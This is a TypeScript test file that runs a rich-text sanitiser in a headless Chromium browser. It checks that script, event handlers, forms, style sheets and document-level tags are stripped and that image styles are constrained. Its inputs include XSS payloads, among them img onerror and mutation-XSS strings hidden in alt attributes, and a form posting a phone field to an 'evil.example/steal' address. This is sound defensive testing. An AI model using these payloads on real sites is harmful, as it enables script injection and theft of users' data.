// The rich-text sanitiser in a real browser: the module bundled as it is and run in Chromium,
// where serialising and re-parsing the markup behaves as on a phone.
import { build } from 'esbuild';
import { join } from 'node:path';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launch } from './support/browser';
import { ROOT } from './support/sandbox';

let browser: Browser;
/**
 * Holds the bundled script text; it is built once here and injected into every page the tests
 * open.
 */
let bundle: string;
beforeAll(async () => {
  browser = await launch();
  // With write off, the output stays in memory and is read from outputFiles. The iife format with
  // a global name puts the module's exports on window.richText, which the page callbacks below
  // call.
  const out = await build({ entryPoints: [join(ROOT, 'src/static/utils/richText.ts')], bundle: true, format: 'iife', globalName: 'richText', write: false });
  bundle = out.outputFiles[0]!.text;
});
afterAll(async () => {
  await browser.close();
});

/**
 * Wraps the native innerHTML accessor, so parsing is unchanged and only reading differs: inside
 * each ="..." run the escaped brackets are turned back. An alt serialised as "&lt;img src=y&gt;"
 * reads as "<img src=y>", while escaped text outside such runs stays escaped.
 */
const UNESCAPED_ATTRIBUTES = `(() => {
  const own = Object.getOwnPropertyDescriptor(Element.prototype, 'innerHTML');
  Object.defineProperty(Element.prototype, 'innerHTML', {
    configurable: true,
    get() { return own.get.call(this).replace(/="([^"]*)"/g, (m) => m.replace(/&lt;/g, '<').replace(/&gt;/g, '>')); },
    set(v) { own.set.call(this, v); },
  });
})();`;

describe('sanitizeRich in the browser', () => {
  it.each([
    '<img src="x" alt="<img onerror=alert(1)//">',
    '<img src="x" alt="<img src=y onerror=alert(1)//>">',
    '<p>门票<img src="a.png" onerror="alert(1)"></p><script>alert(1)</script>',
  ])('leaves no handler or script from %s, and fits the pictures', async (vector) => {
    // A new page per case keeps the patched prototype out of the other cases.
    const page = await browser.newPage();
    await page.setContent('<!doctype html><body></body>');
    // as on browsers that serialise "<" and ">" inside attribute values unescaped
    await page.addScriptTag({ content: UNESCAPED_ATTRIBUTES });
    await page.addScriptTag({ content: bundle });
    // The callback runs inside the page and cannot see the test's variables, so the markup goes in
    // as an argument and plain strings and counts come back.
    const seen = await page.evaluate((html) => {
      const box = document.createElement('div');
      // Parsing the sanitised string once more is the point: markup hidden in an attribute value
      // would become real elements here. Scripts inserted through innerHTML do not run, so they
      // are counted instead.
      box.innerHTML = (window as unknown as { richText: { sanitizeRich(h: string): string } }).richText.sanitizeRich(html);
      const elements = [...box.querySelectorAll('*')];
      return {
        handlers: elements.flatMap((el) => [...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on'))),
        scripts: box.querySelectorAll('script').length,
        pictures: [...box.querySelectorAll('img')].map((img) => img.getAttribute('style')),
      };
    }, vector);
    expect(seen.handlers).toEqual([]);
    expect(seen.scripts).toBe(0);
    // Without this, a result with no pictures would pass the style loop unchecked.
    expect(seen.pictures.length).toBeGreaterThan(0);
    for (const style of seen.pictures) expect(style).toBe('max-width:100%;height:auto;margin:0 auto;display:block;');
    await page.close();
  });

  // Each row pairs markup with the exact style expected. The picture's own text follows the limits
  // unaltered, so "width: 50%" keeps its space and gains no semicolon.
  it.each([
    ['<img src="a.png" style="border-radius:8px;">', 'max-width:100%;height:auto;margin:0 auto;display:block;border-radius:8px;'],
    ['<img style="width: 50%" src="a.png">', 'max-width:100%;height:auto;margin:0 auto;display:block;width: 50%'],
    ['<img src="a.png" style="">', 'max-width:100%;height:auto;margin:0 auto;display:block;'],
  ])('puts the limits ahead of the picture\'s own style in %s', async (html, style) => {
    const page = await browser.newPage();
    await page.setContent('<!doctype html><body></body>');
    await page.addScriptTag({ content: bundle });
    const seen = await page.evaluate((h) => {
      const box = document.createElement('div');
      box.innerHTML = (window as unknown as { richText: { sanitizeRich(h: string): string } }).richText.sanitizeRich(h);
      return box.querySelector('img')!.getAttribute('style');
    }, html);
    expect(seen).toBe(style);
    await page.close();
  });

  it.each([
    ['a style sheet', '<p>简介</p><style>body{display:none}</style>', 'style'],
    ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="phone"><button>提交</button></form>', 'form, input, button'],
    ['controls outside a form', '<p>手机号<input type="text"></p><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example/">领取</button>', 'input, textarea, select, option, button'],
    ['document-level elements', '<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">', 'link, meta, base'],
  ])('drops %s and keeps the text around it', async (_what, html, selector) => {
    const page = await browser.newPage();
    await page.setContent('<!doctype html><body></body>');
    await page.addScriptTag({ content: bundle });
    const seen = await page.evaluate(
      ([h, sel]) => {
        const box = document.createElement('div');
        box.innerHTML = (window as unknown as { richText: { sanitizeRich(h: string): string } }).richText.sanitizeRich(h);
        return { found: box.querySelectorAll(sel).length, markup: box.innerHTML, text: box.textContent };
      },
      [html, selector] as const,
    );
    expect(seen.found).toBe(0);
    expect(seen.markup).not.toMatch(/evil\.example|display:none/);
    expect(seen.text).toBe(html.replace(/<style>[^<]*<\/style>/, '').replace(/<[^>]*>/g, ''));
    await page.close();
  });
});
